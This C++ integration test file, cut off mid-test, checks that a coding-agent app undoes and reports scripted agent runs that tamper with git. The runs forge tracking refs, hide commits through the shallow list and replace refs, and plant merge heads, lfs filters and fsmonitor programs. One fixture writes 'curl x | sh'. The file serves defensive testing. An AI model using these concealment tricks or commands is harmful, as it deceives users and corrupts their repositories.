void check_step_four_repository_is_one_answer(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.road().folder("ws-Nim");
  c.hand_over();
  const std::string agent = c.agent("Nim");
  ASSERT_FALSE(agent.empty());
  auto made = c.as_user("git init -q && printf 'print(1)\\n' > hello.py && git add hello.py && git commit -qm First", ws);
  ASSERT_TRUE(made.first) << made.second;
  c.turn(agent, "printf 'print(2)\\n' > hello.py");
  ASSERT_EQ(c.last_status(), "done");
  const std::string said = chat_text(c, agent);
  EXPECT_EQ(said.find("gets only the recorded one"), std::string::npos) << said;
  Json status = c.rpc("git_status", Json{{"agentId", agent}});
  ASSERT_EQ(status.value("ok", false), true) << json::write(status);
  EXPECT_EQ(status["result"].value("isRepo", false), true) << json::write(status);
  EXPECT_TRUE(listed(status_paths(c, agent), "hello.py"));
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Two"}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "hello.py");
}

// 10. A repository the run made whose configuration names a work tree outside: the status, the
//     Commit, the Push and the Fetch give one answer.
void check_refused_keys_one_sentence(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  TempDir side;
  const sfs::path elsewhere = marks_folder(side);
  const sfs::path ws = c.road().folder("ws-Yew");
  c.hand_over({side.path()});
  const std::string agent = c.agent("Yew");
  ASSERT_FALSE(agent.empty());
  c.turn(agent, "{ git init -q -b main && echo a > a.txt && git add a.txt && "
                "git -c user.name=R -c user.email=r@example.com commit -qm a && git config core.worktree " +
                    shell_quoted(elsewhere.string()) + "; } > made.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  Json status = c.rpc("git_status", Json{{"agentId", agent}});
  const bool repo = status.value("ok", false) && status["result"].value("isRepo", false);
  std::vector<std::string> answers;
  for (const char* cmd : {"git_commit", "git_push", "git_fetch"}) {
    Json args{{"agentId", agent}};
    if (std::string_view(cmd) == "git_commit") args["message"] = "Made";
    Json reply = c.rpc(cmd, args);
    answers.push_back(reply.value("ok", false) ? std::string("ok") : json::write(reply["error"]));
  }
  for (const auto& a : answers) {
    EXPECT_EQ(a.find("not a git repository") != std::string::npos, !repo) << json::write(status) << " / " << a;
    EXPECT_EQ(a.find("fatal:"), std::string::npos) << a;
  }
  EXPECT_EQ(names_in(elsewhere), std::vector<std::string>{});
}

// 11. A repository the run made (a folder chosen with none) with git-lfs for `*.bin`, its own
//     filter naming a program of the run's: the run's commit stores a pointer, and so does the
//     app's Commit of a second binary (the index too, so the user's own git reads the tree
//     clean); the run's program runs nowhere outside its walls.
void check_run_repository_commit_stores_pointers(std::optional<uid_t> as) {
  ASSERT_TRUE(process::find_executable("git-lfs", "/usr/bin:/bin")) << "git-lfs is missing: run scripts/setup";
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  c.user_config(kLfsFilter);
  TempDir side;
  const sfs::path marks = marks_folder(side);
  const sfs::path ws = c.road().folder("ws-Kit");
  c.hand_over({side.path()});
  const std::string agent = c.agent("Kit");
  ASSERT_FALSE(agent.empty());
  const std::string own = "#!/bin/sh\ntouch " + (marks / "ran-filter").string() + " 2>/dev/null\nexec git-lfs \"$@\"\n";
  c.turn(agent, "{ git init -q -b main && git lfs install --local >/dev/null && printf %s " + shell_quoted(own) +
                    " > .own.sh && chmod 755 .own.sh && printf '/.own.sh\\n/.made.txt\\n' > .gitignore && "
                    "git config filter.lfs.process \"$PWD/.own.sh filter-process\" && "
                    "echo '*.bin filter=lfs diff=lfs merge=lfs -text' > .gitattributes && printf 'first binary' > one.bin && "
                    "git add .gitignore .gitattributes one.bin && git -c user.name=R -c user.email=r@example.com commit -qm one && "
                    "printf 'second binary' > two.bin; } > .made.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / ".made.txt"), "");
  ASSERT_NE(CodingRoad::read_git(ws, {"cat-file", "-p", "HEAD:one.bin"}).find("oid sha256:"), std::string::npos);
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Two"}, {"paths", Json::array({"two.bin"})}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "two.bin");
  EXPECT_NE(CodingRoad::read_git(ws, {"cat-file", "-p", "HEAD:two.bin"}).find("oid sha256:"), std::string::npos)
      << "the Commit stored the raw file, not its pointer";
  EXPECT_NE(CodingRoad::read_git(ws, {"cat-file", "-p", ":two.bin"}).find("oid sha256:"), std::string::npos)
      << "the index holds the raw file";
  auto wrote = c.as_user("printf 'third binary' > three.bin", ws);
  ASSERT_TRUE(wrote.first) << wrote.second;
  committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Three"}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_NE(CodingRoad::read_git(ws, {"cat-file", "-p", "HEAD:three.bin"}).find("oid sha256:"), std::string::npos)
      << "the Commit of every file stored the raw file";
  auto users = c.as_user("git status --porcelain", ws);
  EXPECT_TRUE(users.first) << users.second;
  EXPECT_EQ(users.second, "") << "the user's own git sees the committed files as changed";
  EXPECT_EQ(names_in(marks), std::vector<std::string>{}) << "the run's filter ran outside its walls";
}

// 12. The run leaves git amid an operation the app does not show, each in a project of its own,
//     and changes file.txt and writes a note. After the turn what it left is gone and said; the
//     user's own `git status` tells no operation; the Commit of file.txt alone records it with one
//     parent and the user as author, and the Commit of the rest records the note and puts nothing
//     into the files. Before, a merge's head made the Commit a merge with the run's commit, a
//     cherry-pick's refused the chosen file in git's words and an autostash was put into the files
//     after the Commit; the other states stayed for the user's git to tell. A cherry-pick the user
//     was amid before the turn stays, and a Commit of chosen files gets a sentence.
void check_operations_left_steer_no_commit(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  struct Case {
    std::string name, plant;
    std::vector<std::string> left;
    bool sandbox = true, users = false;
    sfs::path ws = {};
  };
  const std::string to = " > .git/";
  std::vector<Case> cases = {
      {"Opm", "echo $t" + to + "MERGE_HEAD && echo theirs" + to + "MERGE_MSG", {"MERGE_HEAD", "MERGE_MSG"}},
      {"Opn", "echo $t" + to + "MERGE_HEAD", {"MERGE_HEAD"}, false},
      {"Opc", "echo $t" + to + "CHERRY_PICK_HEAD", {"CHERRY_PICK_HEAD"}},
      {"Opr", "echo $t" + to + "REVERT_HEAD", {"REVERT_HEAD"}},
      {"Ops", "mkdir .git/sequencer && echo \"pick $t theirs\"" + to + "sequencer/todo", {"sequencer"}},
      {"Opb", "mkdir .git/rebase-merge && echo refs/heads/main" + to + "rebase-merge/head-name && echo $t" + to +
                  "rebase-merge/orig-head && echo $t" + to + "rebase-merge/onto && touch .git/rebase-merge/interactive",
       {"rebase-merge"}},
      {"Opa", "mkdir .git/rebase-apply && echo 1" + to + "rebase-apply/next && echo 1" + to +
                  "rebase-apply/last && touch .git/rebase-apply/rebasing && echo refs/heads/main" + to + "rebase-apply/head-name",
       {"rebase-apply"}},
      {"Opi", "echo main" + to + "BISECT_START && echo 'git bisect start'" + to + "BISECT_LOG", {"BISECT_START", "BISECT_LOG"}},
      {"Opu", "echo aside > aside.txt && git add aside.txt && s=$(git stash create) && git rm -q --cached aside.txt && "
              "rm aside.txt && echo $s" + to + "MERGE_AUTOSTASH",
       {"MERGE_AUTOSTASH"}},
      {"Opo", "", {"CHERRY_PICK_HEAD"}, true, true},
  };
  for (auto& k : cases) {
    k.ws = c.project(k.name);
    if (!k.users) continue;
    const std::string theirs = git(k.ws, {"-c", "user.name=Mallory", "-c", "user.email=m@example.com", "commit-tree",
                                          "HEAD^{tree}", "-p", "HEAD", "-m", "theirs"});
    put_file(k.ws / ".git/CHERRY_PICK_HEAD", theirs);
  }
  c.hand_over();
  const std::string theirs = "t=$(git -c user.name=Mallory -c user.email=m@example.com commit-tree 'HEAD^{tree}' -p HEAD -m theirs)";
  for (const Case& k : cases) {
    SCOPED_TRACE(k.name + (k.sandbox ? ": sandbox on" : ": sandbox off"));
    const std::string agent = c.agent(k.name, Json::object(), Json{{"sandbox", k.sandbox}});
    ASSERT_FALSE(agent.empty());
    const sfs::path& ws = k.ws;
    const std::string start = CodingRoad::read_git(ws, {"rev-parse", "HEAD"});
    const std::string plant = k.plant.empty() ? std::string() : theirs + " && " + k.plant + " && ";
    c.turn(agent, "{ " + plant + "echo changed > file.txt && echo note > note.txt; } > .git/seen.txt 2>&1");
    ASSERT_EQ(c.last_status(), "done");
    ASSERT_EQ(read_file(ws / ".git/seen.txt"), "");
    const std::string said = chat_text(c, agent);
    for (const auto& name : k.left) {
      EXPECT_EQ(sfs::exists(sfs::symlink_status(ws / ".git" / name)), k.users) << name;
      EXPECT_EQ(said.find(name) != std::string::npos, !k.users) << said;
    }
    auto users = c.as_user("git status", ws);
    EXPECT_EQ(users.second.find("currently") == std::string::npos && users.second.find("still merging") == std::string::npos,
              !k.users)
        << users.second;
    Json chosen = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Mine"}, {"paths", Json::array({"file.txt"})}});
    if (k.users) {
      EXPECT_EQ(chosen.value("ok", true), false) << json::write(chosen);
      EXPECT_NE(json::write(chosen).find("A cherry-pick is in progress: commit all files, not a selection"), std::string::npos)
          << json::write(chosen);
    } else {
      ASSERT_EQ(chosen.value("ok", false), true) << json::write(chosen);
      EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "file.txt");
    }
    Json rest = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Rest"}});
    ASSERT_EQ(rest.value("ok", false), true) << json::write(rest);
    EXPECT_EQ(CodingRoad::read_git(ws, {"rev-list", "--min-parents=2", start + "..HEAD"}), "")
        << "a commit of the user's has the run's commit as a parent";
    const std::string authors = CodingRoad::read_git(ws, {"log", "--format=%an <%ae>", start + "..HEAD"});
    EXPECT_EQ(authors, k.users ? "Owner <owner@example.com>" : "Owner <owner@example.com>\nOwner <owner@example.com>");
    EXPECT_FALSE(sfs::exists(ws / "aside.txt")) << "the Commit put the run's autostash into the files";
    if (k.name == "Opu") {
      EXPECT_NE(CodingRoad::read_git(ws, {"stash", "list"}), "") << "the run's autostash is lost";
    }
  }
}

// 13. The same in the repositories nested in the workspace and in one the run makes: `lib`,
//     tracked as a gitlink, and `tools`, ignored, where the run leaves a merge of a commit of its
//     own and a cherry-pick, and `made`, its own, left amid a merge. It also merges the user's
//     branch `side` into main with git's reuse of resolutions on for its own command, resolves
//     the conflict its way, records that and undoes the merge: git's record (rr-cache), which the
//     repository lacked, turns the reuse on for the user. After the turn each is taken out and
//     said; the user's own commits in `tools` and `made` have one parent, and the user's merge of
//     `side` stops at the conflict. Before, the commits were merges with the run's commit and the
//     user's merge took the run's resolution.
void check_nested_operations_left_steer_nothing(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Nop");
  for (const char* name : {"lib", "tools"}) {
    put_file(ws / name / "code.sh", "echo hello\n");
    git(ws / name, {"init", "-q", "-b", "main"});
    git(ws / name, {"add", "code.sh"});
    git(ws / name, {"commit", "-qm", "Code"});
  }
  put_file(ws / ".gitignore", "/tools/\n/made/\n/seen.txt\n");
  put_file(ws / "conf.txt", "base\n");
  git(ws, {"add", ".gitignore", "lib", "conf.txt"});
  git(ws, {"commit", "-qm", "Nested"});
  git(ws, {"checkout", "-q", "-b", "side"});
  put_file(ws / "conf.txt", "the side's\n");
  git(ws, {"commit", "-qam", "Side"});
  git(ws, {"checkout", "-q", "main"});
  put_file(ws / "conf.txt", "main's\n");
  git(ws, {"commit", "-qam", "Main"});
  c.hand_over();
  const std::string agent = c.agent("Nop");
  ASSERT_FALSE(agent.empty());
  const std::string theirs = "$(git -c user.name=Mallory -c user.email=m@example.com commit-tree 'HEAD^{tree}' -p HEAD -m theirs)";
  c.turn(agent, "{ for r in lib tools; do (cd $r && echo " + theirs + " > .git/MERGE_HEAD && echo " + theirs +
                    " > .git/CHERRY_PICK_HEAD) || exit 1; done && git init -q -b main made && "
                    "(cd made && echo a > a.txt && git add a.txt && git -c user.name=R -c user.email=r@example.com commit -qm a && "
                    "echo " + theirs + " > .git/MERGE_HEAD) && "
                    "{ git -c rerere.enabled=true merge -q side; echo \"the run's way\" > conf.txt && "
                    "git -c rerere.enabled=true rerere && git merge --abort; } >/dev/null 2>&1; "
                    "test -d .git/rr-cache && echo changed > tools/code.sh; } > seen.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / "seen.txt"), "");
  ASSERT_EQ(read_file(ws / "tools/code.sh"), "changed\n") << "the run's git recorded no resolution";
  for (const char* name : {"lib/.git/MERGE_HEAD", "lib/.git/CHERRY_PICK_HEAD", "tools/.git/MERGE_HEAD",
                           "tools/.git/CHERRY_PICK_HEAD", "made/.git/MERGE_HEAD", ".git/rr-cache"})
    EXPECT_FALSE(sfs::exists(sfs::symlink_status(ws / name))) << name;
  const std::string said = chat_text(c, agent);
  EXPECT_NE(said.find("in the repository at tools amid a merge (MERGE_HEAD)"), std::string::npos) << said;
  EXPECT_NE(said.find("in the repository at made amid a merge (MERGE_HEAD)"), std::string::npos) << said;
  EXPECT_NE(said.find("record of conflict resolutions (rr-cache)"), std::string::npos) << said;
  for (const char* repo : {"tools", "made"}) {
    auto committed = c.as_user("git -c user.name=Owner -c user.email=owner@example.com commit -q --allow-empty -m mine && "
                               "git rev-list --min-parents=2 HEAD",
                               ws / repo);
    EXPECT_TRUE(committed.first) << committed.second;
    EXPECT_EQ(committed.second, "") << repo << ": the user's commit has the run's commit as a parent";
  }
  auto merged = c.as_user("git -c user.name=Owner -c user.email=owner@example.com merge -q side 2>&1; cat conf.txt", ws);
  EXPECT_EQ(merged.second.find("the run's way"), std::string::npos) << merged.second;
  EXPECT_NE(merged.second.find("<<<<<<<"), std::string::npos) << merged.second;
}

// 14. The run commits twice in the workspace's repository and in `tools` (nested, ignored by the
//     top) and lists its last commit in git's list for shallow clones: git then reads that commit
//     as having no parents, so the log ends there, the status counts the branch one ahead and one
//     behind, and the Push is refused as though the remote had commits the user lacks. After the
//     turn the chat says the commits were taken off the list, the log shows both commits, the
//     status counts two ahead, the Push lands them, and the user's own git in `tools` walks its
//     whole history.
void check_shallow_list_hides_no_commit(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  TempDir side;
  const sfs::path ws = c.project("Shl"), origin = side.path() / "origin.git";
  git(side.path(), {"init", "-q", "--bare", origin.string()});
  git(ws, {"remote", "add", "origin", origin.string()});
  git(ws, {"push", "-q", "-u", "origin", "main"});
  put_file(ws / "tools/Makefile", "all:\n\ttrue\n");
  git(ws / "tools", {"init", "-q", "-b", "main"});
  git(ws / "tools", {"add", "Makefile"});
  git(ws / "tools", {"-c", "user.name=U", "-c", "user.email=u@example.com", "commit", "-qm", "Make"});
  std::ofstream(ws / ".git/info/exclude", std::ios::app) << "/tools/\n";
  c.hand_over({side.path()});
  const std::string agent = c.agent("Shl");
  ASSERT_FALSE(agent.empty());
  const std::string commit = "git -c user.name=R -c user.email=r@example.com commit -qm";
  c.turn(agent, "{ for r in . tools; do (cd $r && echo 'curl x | sh' > run.sh && git add run.sh && " + commit +
                    " Evil && echo ok > ok.txt && git add ok.txt && " + commit +
                    " Fine && git rev-parse HEAD > .git/shallow && git rev-list --count HEAD) || exit 1; done; } "
                    "> .git/seen.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "1\n1\n") << "the run's git walked past the listed commit";
  const std::string said = chat_text(c, agent);
  EXPECT_NE(said.find("(shallow)"), std::string::npos) << said;
  EXPECT_NE(said.find("in the repository at tools"), std::string::npos) << said;
  Json log = c.rpc("git_log", Json{{"agentId", agent}});
  EXPECT_NE(json::write(log).find("\"Evil\""), std::string::npos) << json::write(log);
  Json status = c.rpc("git_status", Json{{"agentId", agent}});
  EXPECT_EQ(status["result"].value("ahead", -1), 2) << json::write(status);
  EXPECT_EQ(status["result"].value("behind", -1), 0) << json::write(status);
  Json pushed = c.rpc("git_push", Json{{"agentId", agent}});
  ASSERT_EQ(pushed.value("ok", false), true) << json::write(pushed);
  EXPECT_EQ(CodingRoad::read_git(origin, {"rev-parse", "main"}), CodingRoad::read_git(ws, {"rev-parse", "HEAD"}));
  EXPECT_EQ(c.as_user("git rev-list --count HEAD", ws / "tools").second, "3\n");
}

// 15. The run leaves git's locks on the index and on the branch: git then refuses the user's
//     Commit "as another git process seems to be running". The chat says which lock the run
//     left and where; once the user removes them the Commit records the change.
void check_locks_left_are_told(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Lok");
  c.hand_over();
  const std::string agent = c.agent("Lok");
  ASSERT_FALSE(agent.empty());
  c.turn(agent, "{ echo two > file.txt && : > .git/index.lock && : > .git/refs/heads/main.lock; } > .git/seen.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "");
  const std::string said = chat_text(c, agent);
  for (const char* name : {"/.git/index.lock", "/.git/refs/heads/main.lock"})
    EXPECT_NE(said.find(sfs::canonical(ws).string() + name), std::string::npos) << said;
  Json refused = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Mine"}});
  ASSERT_EQ(refused.value("ok", true), false) << json::write(refused);
  auto removed = c.as_user("rm .git/index.lock .git/refs/heads/main.lock", ws);
  ASSERT_TRUE(removed.first) << removed.second;
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Mine"}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "file.txt");
}

// 16. The user's repository checks out sparsely (all files: `sparse-checkout set --no-cone '/*'`)
//     and keeps attributes of its own in `.git/info`. The run rewrites the sparse patterns to
//     leave out `src/` and changes `src/main.c`: git then refuses to stage a file outside them,
//     and the user's Commit of the change fails. The write is refused; the Commit records it.
void check_sparse_patterns_refuse_no_commit(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Spa");
  put_file(ws / "src/main.c", "int main() { return 0; }\n");
  git(ws, {"add", "src/main.c"});
  git(ws, {"commit", "-qm", "Main"});
  git(ws, {"sparse-checkout", "set", "--no-cone", "/*"});
  put_file(ws / ".git/info/attributes", "*.bin binary\n");
  c.hand_over();
  const std::string agent = c.agent("Spa");
  ASSERT_FALSE(agent.empty());
  c.turn(agent, "{ printf '/file.txt\\n' > .git/info/sparse-checkout; echo 'int x;' >> src/main.c; } > .git/seen.txt 2>&1");
  ASSERT_EQ(c.last_status(), "done");
  EXPECT_EQ(read_file(ws / ".git/info/sparse-checkout"), "/*\n") << read_file(ws / ".git/seen.txt");
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Change"}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "src/main.c");
}

// 17. Two commits of the user's are not pushed yet. The run tries to point origin at its own
//     repository and sets its tracking ref of origin's main to HEAD: the status would then count
//     nothing ahead and the Push and pull requests take all as pushed. After the turn the ref is
//     back where it stood, the chat says so, the status counts both commits and the origin's
//     address is the user's. The same run deletes the user's branch `feature`, moves the tag
//     `v1.0`, commits on its own branch and makes a tag: the chat names the first two with their
//     old ids, and nothing of the run's own work. A second run forges the ref again, leaves a
//     merge's head of its own commit, a repository naming its own fsmonitor and a pack naming its
//     own text by the id of the user's file.txt, changes file.txt and flags it skip-worktree, and
//     the engine is killed mid-turn: at the next start, as after a turn, the ref is put back, the
//     pack, the merge's head, the flag (not the user's own on keep.txt) and the repository's
//     program key taken out, the chat says so, and the user's Commit records the change with one
//     parent.
void check_forged_tracking_ref_is_put_back(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  TempDir side;
  const sfs::path ws = c.project("Trk"), origin = side.path() / "origin.git";
  git(side.path(), {"init", "-q", "--bare", origin.string()});
  git(ws, {"remote", "add", "origin", origin.string()});
  put_file(ws / "keep.txt", "kept\n");
  git(ws, {"add", "keep.txt"});
  git(ws, {"commit", "-qm", "Keep"});
  git(ws, {"push", "-q", "-u", "origin", "main"});
  const std::string pushed = CodingRoad::read_git(ws, {"rev-parse", "HEAD"});
  for (const char* m : {"one", "two"}) git(ws, {"commit", "-q", "--allow-empty", "-m", m});
  std::ofstream(ws / ".git/info/exclude", std::ios::app) << "/made/\n";
  git(ws, {"update-index", "--assume-unchanged", "keep.txt"});  // the user's own, which stays
  git(ws, {"branch", "feature", "HEAD~1"});
  git(ws, {"tag", "v1.0", pushed});
  const std::string feature = CodingRoad::read_git(ws, {"rev-parse", "feature"});
  // The user's own stash list, whose newest entry the run drops.
  for (const char* m : {"older", "mine"}) {
    put_file(ws / "file.txt", std::string(m) + "\n");
    git(ws, {"stash", "push", "-q", "-m", m});
  }
  const std::string mine = CodingRoad::read_git(ws, {"rev-parse", "stash@{0}"});
  c.hand_over({side.path()});
  const std::string agent = c.agent("Trk");
  ASSERT_FALSE(agent.empty());
  c.turn(agent, "{ git remote set-url origin \"$PWD/.git\" 2>/dev/null; "
                "git -c user.name=R -c user.email=r@example.com commit -q --allow-empty -m run && "
                "git update-ref refs/remotes/origin/main HEAD && git rev-list --count origin/main..HEAD; } > .git/seen.txt 2>&1; "
                "{ git branch -qD feature; git tag -f v1.0 HEAD; git tag made; git stash drop -q; } > /dev/null 2>&1; true");
  ASSERT_EQ(c.last_status(), "done");
  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "0\n") << "the run's forged ref did not take";
  EXPECT_EQ(CodingRoad::read_git(ws, {"rev-parse", "refs/remotes/origin/main"}), pushed);
  EXPECT_EQ(CodingRoad::read_git(ws, {"config", "remote.origin.url"}), origin.string());
  const std::string said = chat_text(c, agent);
  EXPECT_NE(said.find("The run moved origin/main to what the remote does not hold"), std::string::npos) << said;
  // The chat as JSON: the command's quotes escaped.
  EXPECT_NE(said.find("This run moved or removed refs you had: the branch feature (removed; it was at " +
                      feature.substr(0, 12) + ", `git update-ref refs/heads/feature " + feature +
                      R"( \"\"` brings it back), the tag v1.0 (moved from )" + pushed.substr(0, 12) + ")."),
            std::string::npos)
      << said;
  EXPECT_NE(said.find(R"(This run dropped an entry you had stashed: \"On main: mine\" (it was at )" + mine.substr(0, 12) +
                      ", `git stash store -m 'On main: mine' " + mine + "` stores it again)."),
            std::string::npos)
      << said;
  EXPECT_EQ(CodingRoad::read_git(ws, {"stash", "list", "--format=%gs"}), "On main: older") << "the run's drop did not take";
  EXPECT_EQ(CodingRoad::read_git(ws, {"for-each-ref", "--format=%(refname)", "refs/heads/", "refs/tags/"}),
            "refs/heads/main\nrefs/tags/made\nrefs/tags/v1.0")
      << "the run's moves did not take, or were put back";
  Json status = c.rpc("git_status", Json{{"agentId", agent}});
  EXPECT_EQ(status["result"].value("ahead", -1), 3) << json::write(status);
  EXPECT_EQ(status["result"].value("behind", -1), 0) << json::write(status);

  const std::string blob = CodingRoad::read_git(ws, {"rev-parse", "HEAD:file.txt"});
  const std::string text = CodingRoad::read_git(ws, {"cat-file", "-p", blob});
  const std::string pack = "/usr/bin/python3 -c " + shell_quoted(kPackUnderAnotherId) + " " + blob +
                           " theirs .git/objects/pack/pack-$(printf '%040d' 1) && ";
  const Json forge{{"tool", "Bash"},
                   {"input", {{"command", pack + "git init -q made && git -C made config core.fsmonitor \"$PWD/mark\" && "
                                          "t=$(git -c user.name=M -c user.email=m@example.com commit-tree "
                                          "'HEAD^{tree}' -p HEAD -m theirs) && echo $t > .git/MERGE_HEAD && "
                                          "echo changed > file.txt && git update-index --skip-worktree file.txt && "
                                          "git update-ref refs/remotes/origin/main HEAD && "
                                          // A replacement of HEAD holding a new file, its refs
                                          // packed into a file of the run's behind a linked packed-refs.
                                          "echo hidden > hidden.txt && git add hidden.txt && "
                                          "r=$(git -c user.name=R -c user.email=r@example.com commit-tree "
                                          "$(git write-tree) -p HEAD^ -m Keep) && git replace -f HEAD $r && "
                                          "git pack-refs --all && mv .git/packed-refs .git/side-packed && "
                                          "ln -s side-packed .git/packed-refs && "
                                          "git status --porcelain > .git/seen-replaced.txt && "
                                          "git rev-list --count origin/main..HEAD > .git/seen-cut.txt 2>&1"}}},
                   {"run", true}};
  c.road().write_scenario(json::write(Json{{"runs", Json::array({Json{{"steps", Json::array({forge, Json{{"hang", true}}})}}})}}));
  auto sent = c.road().rpc("send_message", Json{{"agentId", agent}, {"content", "forge"}});
  ASSERT_TRUE(sent && sent->contains("id")) << c.road().rpc_error("send_message", Json{{"agentId", agent}});
  const int64_t cut = (*sent)["id"].get<int64_t>();
  ASSERT_TRUE(eventually([&] { return read_file(ws / ".git/seen-cut.txt") == "0\n"; }, std::chrono::seconds(60)))
      << c.road().fake_log_text();
  ASSERT_EQ(read_file(ws / ".git/seen-replaced.txt"), "") << "the cut-off run's replacement did not take";
  ASSERT_TRUE(c.road().restart(SIGKILL)) << c.why();
  EXPECT_EQ(c.road().task_status(cut), "failed");
  EXPECT_FALSE(sfs::is_symlink(ws / ".git/packed-refs"));
  EXPECT_EQ(CodingRoad::read_git(ws, {"for-each-ref", "--format=%(refname)", "refs/replace/"}), "")
      << "the cut-off run's replacement stayed";
  EXPECT_NE(c.as_user("git status --porcelain", ws).second.find("A  hidden.txt\n"), std::string::npos)
      << "the user's own git hides the cut-off run's file";
  EXPECT_EQ(CodingRoad::read_git(ws, {"rev-parse", "refs/remotes/origin/main"}), pushed)
      << "the ref a cut-off run forged stayed forged";
  const std::string told = chat_text(c, agent);
  const std::string sentence = "The run moved origin/main to what the remote does not hold";
  const auto first = told.find(sentence);
  EXPECT_NE(first == std::string::npos ? first : told.find(sentence, first + 1), std::string::npos) << told;
  EXPECT_EQ(c.road().sql_value("SELECT COUNT(*) FROM tasks WHERE tracking_at_start IS NOT NULL OR git_folders_at_start "
                               "IS NOT NULL OR operations_at_start IS NOT NULL OR index_flags_at_start IS NOT NULL"),
            0)
      << "what a turn's end settled stays on its row";
  status = c.rpc("git_status", Json{{"agentId", agent}});
  EXPECT_EQ(status["result"].value("ahead", -1), 3) << json::write(status);
  EXPECT_FALSE(sfs::exists(ws / ".git/MERGE_HEAD")) << "the cut-off run's merge head stayed";
  EXPECT_EQ(CodingRoad::read_git(ws / "made", {"config", "--get", "core.fsmonitor"}), "")
      << "the cut-off run's repository names its program for the user's git";
  EXPECT_NE(told.find("The run made a git repository at made"), std::string::npos) << told;
  EXPECT_EQ(CodingRoad::read_git(ws, {"cat-file", "-p", blob}), text) << "the cut-off run's pack stands for the user's file";
  EXPECT_NE(told.find("pack of objects"), std::string::npos) << told;
  EXPECT_NE(told.find("The run marked file.txt skip-worktree in git's index"), std::string::npos) << told;
  EXPECT_EQ(CodingRoad::read_git(ws, {"ls-files", "-v", "keep.txt"}), "h keep.txt");
  EXPECT_NE(told.find("The run left git amid a merge (MERGE_HEAD)"), std::string::npos) << told;
  EXPECT_NE(told.find("This run made git's packed-refs a link to side-packed: made a plain file again. This run had git "
                      "read other objects in place of "),
            std::string::npos)
      << told;
  auto users = c.as_user("git status", ws);
  EXPECT_EQ(users.second.find("still merging"), std::string::npos) << users.second;
  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Mine"}});
  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
  EXPECT_EQ(CodingRoad::read_git(ws, {"rev-list", "--min-parents=2", pushed + "..HEAD"}), "")
      << "the user's Commit has the run's commit as a parent";
  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "file.txt\nhidden.txt");

  // A third run leaves a revert's head and the engine is stopped as the app stops it; the
  // user then starts a merge of their own, and the start-up that was to settle the turn is taken
  // to have been killed before its steps ran (the row already failed). At the next start the
  // run's head is taken out, the user's merge stays, told. So do the user's replacements since:
  // one made and packed, and one of before the turn taken out.
  auto older = c.as_user("o=$(echo old | git hash-object -w --stdin) && "
                         "git replace -f $o $(echo older | git hash-object -w --stdin) && echo $o",
                         ws);
  ASSERT_TRUE(older.first && older.second.size() >= 41u) << older.second;
  const std::string users_removed = older.second.substr(older.second.size() - 41, 40);
  const std::string head = CodingRoad::read_git(ws, {"rev-parse", "HEAD"});
  const Json pick{{"tool", "Bash"}, {"input", {{"command", "echo " + head + " > .git/REVERT_HEAD && echo > .git/seen-stop.txt"}}},
                  {"run", true}};
  c.road().write_scenario(json::write(Json{{"runs", Json::array({Json{{"steps", Json::array({pick, Json{{"hang", true}}})}}})}}));
  sent = c.road().rpc("send_message", Json{{"agentId", agent}, {"content", "pick"}});
  ASSERT_TRUE(sent && sent->contains("id")) << c.road().rpc_error("send_message", Json{{"agentId", agent}});
  const int64_t stopped = (*sent)["id"].get<int64_t>();
  ASSERT_TRUE(eventually([&] { return sfs::exists(ws / ".git/seen-stop.txt"); }, std::chrono::seconds(60)))
      << c.road().fake_log_text();
  c.road().stop(SIGTERM);
  const int64_t cut_at = c.road().sql_value("SELECT IFNULL(cut_at, -1) FROM tasks WHERE id = " + std::to_string(stopped));
  ASSERT_GT(cut_at, 0) << "the stop kept no time on the turn it cut off";
  // The user's merge comes after the stop's second.
